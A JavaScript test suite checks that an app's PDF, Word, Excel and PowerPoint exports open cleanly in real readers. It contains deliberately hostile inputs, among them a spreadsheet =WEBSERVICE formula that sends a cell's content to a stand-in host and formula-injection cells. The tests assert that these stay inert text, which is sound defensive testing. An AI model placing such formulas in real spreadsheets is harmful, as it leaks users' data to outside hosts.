// The export writers' files opened by real readers: qpdf and pdftotext for PDF, python-docx and
// openpyxl for Word and Excel, xmllint and a closure check for PowerPoint, and LibreOffice for
// all three Office formats. The writers come bundled by tests/suites/25-documents.sh.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { execFileSync, spawnSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync, mkdirSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { unzipSync, strFromU8 } from 'fflate';
import { scaleFor } from '../lib/time_scale.mjs';

// LibreOffice's start is what a busy machine stretches most (ORVANE_DOCUMENTS_TIME_SCALE).
const { scaled } = scaleFor('ORVANE_DOCUMENTS_TIME_SCALE');

const writers = await import(process.env.ORVANE_WRITERS_BUNDLE);
// The PDF fonts as the build ships them, from fonts-dejavu-core.
const fonts = writers.readPdfFonts(
  Object.fromEntries(
    Object.entries(writers.PDF_FONT_FILES).map(([face, file]) => [
      face,
      new Uint8Array(readFileSync(join(writers.DEBIAN_FONT_FOLDER, file))),
    ]),
  ),
);
const PYTHON = '/usr/bin/python3';
let dir;

before(() => {
  dir = mkdtempSync(join(tmpdir(), 'orvane-documents-'));
});
after(() => rmSync(dir, { recursive: true, force: true }));

function save(name, bytes) {
  const path = join(dir, name);
  writeFileSync(path, bytes);
  return path;
}

const run = (cmd, args, input) => spawnSync(cmd, args, { encoding: 'utf8', input, maxBuffer: 64 << 20 });
const pdftotext = (path) => execFileSync('pdftotext', ['-layout', path, '-'], { encoding: 'utf8' });

function qpdfClean(path) {
  const result = run('qpdf', ['--check', path]);
  assert.equal(result.status, 0, result.stdout + result.stderr);
  assert.doesNotMatch(result.stdout + result.stderr, /WARNING/i);
}

function python(script, ...args) {
  const result = run(PYTHON, ['-c', script, ...args]);
  assert.equal(result.status, 0, result.stderr);
  return JSON.parse(result.stdout);
}

test('PDF: every letter and mark reads back as written', () => {
  const path = save('resume.pdf', writers.replyPdf('Résumé – “Draft” (v2) back\\slash, Łódź', fonts));
  qpdfClean(path);
  assert.match(pdftotext(path), /Résumé – “Draft” \(v2\) back\\slash, Łódź/);
});

const MARKDOWN = [
  '## Plan',
  '',
  '| Item | Qty | Where |',
  '| --- | --- | --- |',
  '| Tent | 1 | Car roof |',
  '| Stove | 2 | Boot |',
  '',
  '```',
  'def pack(bag):',
  '    if bag:',
  '        return 1',
  '```',
].join('\n');

test('PDF: pdftotext lays a table out in columns and code with its indentation', () => {
  const path = save('markdown.pdf', writers.replyPdf(MARKDOWN, fonts));
  qpdfClean(path);
  const lines = pdftotext(path).split('\n');
  const line = (word) => lines.find((l) => l.includes(word)) ?? assert.fail(`${word} in ${lines.join('\n')}`);
  const header = line('Item');
  for (const row of [line('Tent'), line('Stove')]) {
    const cells = row.trim().split(/\s{2,}/);
    ['Item', 'Qty', 'Where'].forEach((head, c) => assert.equal(row.indexOf(cells[c]), header.indexOf(head), row));
  }
  const [def, branch, back] = ['def pack', 'if bag', 'return 1'].map((w) => line(w).search(/\S/));
  assert.ok(def < branch && branch < back, `${def} ${branch} ${back}`);
  assert.doesNotMatch(lines.join('\n'), /##|\||```/);
});

test('DOCX: python-docx reads the table as a table and the code line by line', () => {
  const path = save('markdown.docx', writers.replyDocx(MARKDOWN));
  const read = python(
    'import sys,json,docx\nd=docx.Document(sys.argv[1])\nprint(json.dumps({"tables":[[[c.text for c in r.cells] for r in t.rows] for t in d.tables],"paragraphs":[p.text for p in d.paragraphs]}))',
    path,
  );
  assert.deepEqual(read.tables, [
    [
      ['Item', 'Qty', 'Where'],
      ['Tent', '1', 'Car roof'],
      ['Stove', '2', 'Boot'],
    ],
  ]);
  for (const code of ['def pack(bag):', '    if bag:', '        return 1'])
    assert.ok(read.paragraphs.includes(code), code);
});

test('PDF: 200 paragraphs make several clean pages', () => {
  const text = Array.from({ length: 200 }, (_, i) => `Paragraph ${i + 1} of the notes.`).join('\n\n');
  const path = save('long.pdf', writers.replyPdf(text, fonts));
  qpdfClean(path);
  const pages = Number(/Pages:\s+(\d+)/.exec(execFileSync('pdfinfo', [path], { encoding: 'utf8' }))[1]);
  assert.ok(pages > 3, `pages ${pages}`);
  const out = pdftotext(path);
  assert.match(out, /Paragraph 1 of/);
  assert.match(out, /Paragraph 200 of/);
});

test('PDF: the whole chat, empty and with "(" at character 120', () => {
  const empty = save('empty-chat.pdf', writers.chatPdf([], fonts));
  qpdfClean(empty);
  assert.deepEqual(
    pdftotext(empty)
      .split('\n')
      .map((l) => l.trim())
      .filter(Boolean),
    ['Orvane chat', 'Empty chat.'],
  );
  const line = `${'x'.repeat(119)}(tail`;
  const chat = save(
    'chat.pdf',
    writers.chatPdf(
      [
        { role: 'user', content: line },
        { role: 'assistant', content: '• ok' },
      ],
      fonts,
    ),
  );
  qpdfClean(chat);
  const out = pdftotext(chat);
  assert.match(out, /You/);
  assert.match(out, /• ok/);
});

test('PDF and Office files from hostile replies stay valid', () => {
  const hostile = [
    'ctrl \u0001\u0007\u001b text \uFFFE\uFFFF',
    'lone \uD800 surrogate \uDC00 here',
    'long '.repeat(20000),
    `| ${Array.from({ length: 50 }, (_, i) => `c${i}`).join(' | ')} |\n|${'---|'.repeat(50)}\n| ${Array.from({ length: 50 }, (_, i) => `=A${i}+1`).join(' | ')} |`,
  ];
  hostile.forEach((text, i) => {
    for (const kind of ['pdf', 'docx', 'xlsx', 'pptx']) {
      const file = writers.buildExportFile(kind, text, fonts);
      if (file === null) continue;
      const path = save(`hostile-${i}-${file.name}`, file.bytes);
      if (path.endsWith('.pdf')) qpdfClean(path);
      else {
        assert.equal(run('unzip', ['-tq', path]).status, 0);
        for (const [name, data] of Object.entries(unzipSync(file.bytes))) {
          const lint = run('xmllint', ['--noout', '-'], strFromU8(data));
          assert.equal(lint.status, 0, `${file.name} ${name}: ${lint.stderr}`);
        }
      }
    }
  });
});

test('DOCX: python-docx reads the paragraphs, escaped and bold', () => {
  const path = save('notes.docx', writers.replyDocx('# Plan\n\nR&D <5% of "budget" **now**\n\n1. first\n- second'));
  assert.equal(run('unzip', ['-tq', path]).status, 0);
  const read = python(
    'import sys,json,docx\nd=docx.Document(sys.argv[1])\nprint(json.dumps([[p.text,[bool(r.bold) for r in p.runs]] for p in d.paragraphs]))',
    path,
  );
  assert.deepEqual(read[0], ['Plan', [true]]);
  assert.equal(read[1][0], 'R&D <5% of "budget" now');
  assert.deepEqual(read[1][1], [false, true]);
  assert.equal(read[2][0], '1. first');
  assert.equal(read[3][0], '\u2022 second');
});

const xlsxRead =
  'import sys,json,openpyxl\n' +
  'ws=openpyxl.load_workbook(sys.argv[1]).active\n' +
  'print(json.dumps({"freeze":ws.freeze_panes,"cells":{c.coordinate:[c.value,c.number_format,c.data_type] for r in ws.iter_rows() for c in r}}))';

test('XLSX: money, percentages, safe formulas and plain text in openpyxl', () => {
  const table = [
    '| Item | Cost | Share |',
    '|---|---|---|',
    '| R&D <5% | $1,200.50 | 12% |',
    '| [Travel](https://example.com/travel) | 2 | 3% |',
    '| Total | =SUM(B2:B3) | =WEBSERVICE("https://x.example/?q="&A2) |',
  ].join('\n');
  const path = save('costs.xlsx', writers.replyXlsx(table));
  const { freeze, cells } = python(xlsxRead, path);
  assert.equal(freeze, 'A2');
  assert.equal(cells.A2[0], 'R&D <5%');
  assert.equal(cells.A3[0], 'Travel');
  const link = python(
    'import sys,json,openpyxl\nws=openpyxl.load_workbook(sys.argv[1]).active\nprint(json.dumps(ws["A3"].hyperlink.target))',
    path,
  );
  assert.equal(link, 'https://example.com/travel');
  assert.deepEqual(cells.B2.slice(0, 2), [1200.5, '#,##0.00']);
  assert.deepEqual(cells.C2.slice(0, 2), [0.12, '0.0%']);
  assert.equal(cells.B4[0], '=SUM(B2:B3)');
  assert.equal(cells.C4[2], 's', 'a web call stays text');
  const cached = python(
    'import sys,json,openpyxl\nws=openpyxl.load_workbook(sys.argv[1],data_only=True).active\nprint(json.dumps(ws["B4"].value))',
    path,
  );
  assert.equal(cached, 1202.5);
});

test('XLSX: one table row exports as DOCX instead', () => {
  const file = writers.buildExportFile('xlsx', '| only | header |', fonts);
  assert.equal(file.name, 'orvane-reply.docx');
  assert.match(file.mime, /wordprocessingml/);
});

// Every part parses, every override names a part, every relationship target exists, and every
// r:id of a part is one of its relationships.
function checkPackageClosure(bytes) {
  const parts = unzipSync(bytes);
  const names = Object.keys(parts);
  assert.equal(names[0], '[Content_Types].xml');
  const text = Object.fromEntries(names.map((n) => [n, strFromU8(parts[n])]));
  for (const name of names) {
    const lint = run('xmllint', ['--noout', '-'], text[name]);
    assert.equal(lint.status, 0, `${name}: ${lint.stderr}`);
  }
  for (const [, part] of text['[Content_Types].xml'].matchAll(/PartName="\/([^"]+)"/g))
    assert.ok(names.includes(part), `override for missing ${part}`);
  for (const name of names.filter((n) => n.endsWith('.xml') && n !== '[Content_Types].xml'))
    assert.match(text['[Content_Types].xml'], new RegExp(`PartName="/${name.replace(/[.[\]]/g, '\\$&')}"`), name);
  for (const relsName of names.filter((n) => n.endsWith('.rels'))) {
    const root = relsName === '_rels/.rels';
    const base = root ? '' : relsName.replace(/_rels\/([^/]+)\.rels$/, '$1');
    const folder = base.includes('/') ? base.slice(0, base.lastIndexOf('/') + 1) : '';
    const ids = new Set();
    for (const [, id, target, external] of text[relsName].matchAll(
      /Id="([^"]+)"[^>]*Target="([^"]+)"( TargetMode="External")?/g,
    )) {
      ids.add(id);
      // A link opens its address; only a part inside the package must be there.
      if (external) {
        assert.match(target, /^(https?:\/\/|mailto:)/, `${relsName} -> ${target}`);
        continue;
      }
      const resolved = new URL(target, `http://x/${folder}`).pathname.slice(1);
      assert.ok(names.includes(resolved), `${relsName} -> ${target}`);
    }
    const owner = root ? null : base;
    if (owner)
      for (const [, id] of text[owner].matchAll(/r:id="([^"]+)"/g)) assert.ok(ids.has(id), `${owner} r:id ${id}`);
  }
  return text;
}

test('PPTX: the package is closed and the deck follows the slide rules', () => {
  const rows = Array.from({ length: 20 }, (_, i) => `| r${i + 1} | a${i} | b${i} |`).join('\n');
  const seven = `| ${'h |'.repeat(7)}\n|${'---|'.repeat(7)}\n| ${'v |'.repeat(7)}`;
  const long = `${'This first sentence is what the slide shows.'} ${'More words follow here. '.repeat(12)}`.trim();
  const deck = `# Quarterly review\n\n## Numbers\n\n| Row | A | B |\n|---|---|---|\n${rows}\n\n## Wide\n\n${seven}\n\n## Long\n\n- ${long}\n- See [the report](https://example.com/report)`;
  const bytes = writers.replyPptx(deck);
  const text = checkPackageClosure(bytes);
  const slide = (n) => text[`ppt/slides/slide${n}.xml`];
  const tableRows = (n) => (slide(n).match(/<a:tr /g) ?? []).length;
  assert.deepEqual([2, 3, 4].map(tableRows), [9, 9, 5], 'header plus 8, 8 and 4 rows');
  assert.match(slide(5), /<a:t>h: v, h: v/, 'seven columns become bullets');
  assert.doesNotMatch(slide(5), /<a:tbl>/);
  assert.match(slide(6), /<a:t>This first sentence is what the slide shows.<\/a:t>/);
  assert.doesNotMatch(slide(6), /More words follow/);
  const notes = text['ppt/notesSlides/notesSlide6.xml'];
  assert.ok(notes.includes(long), 'the whole bullet is in the notes');
  assert.match(text['docProps/app.xml'], /<Slides>6<\/Slides><Notes>1<\/Notes>/);
  assert.match(slide(6), /<a:hlinkClick r:id="rId\d+"\/><\/a:rPr><a:t>the report<\/a:t>/);
  save('deck.pptx', bytes);
});

test('LibreOffice opens the DOCX, XLSX and PPTX', { timeout: scaled(180_000) }, () => {
  const folder = join(dir, 'soffice');
  mkdirSync(folder);
  const inputs = [
    save(
      'lo-doc.docx',
      writers.replyDocx(`# Word check\n\nHello from [the writer](https://example.com/w).\n\n${MARKDOWN}`),
    ),
    save(
      'lo-sheet.xlsx',
      writers.replyXlsx('| Item | Cost |\n|---|---|\n| a | 1 |\n| b | 2 |\n| Total | =SUM(B2:B3) |'),
    ),
    save(
      'lo-deck.pptx',
      writers.replyPptx(`# Deck check\n\n## Part\n\n- Bullet from [the writer](https://example.com/w)\n\n${MARKDOWN}`),
    ),
  ];
  // Its exit status says little; the files it writes are what count.
  run('soffice', [
    `-env:UserInstallation=file://${folder}/profile`,
    '--headless',
    '--convert-to',
    'pdf',
    '--outdir',
    folder,
    ...inputs,
  ]);
  const textOf = (name) => pdftotext(join(folder, name));
  assert.match(textOf('lo-doc.pdf'), /Hello from the writer/);
  assert.match(textOf('lo-doc.pdf'), /Tent\s+1\s+Car roof/);
  assert.match(textOf('lo-doc.pdf'), / {4}if bag:/);
  assert.match(textOf('lo-deck.pdf'), /Bullet from the writer/);
  assert.match(textOf('lo-deck.pdf'), /return 1/);
  const sheet = textOf('lo-sheet.pdf');
  assert.match(sheet, /Total\s+3(?:\.00)?/, 'LibreOffice computes the SUM');
});
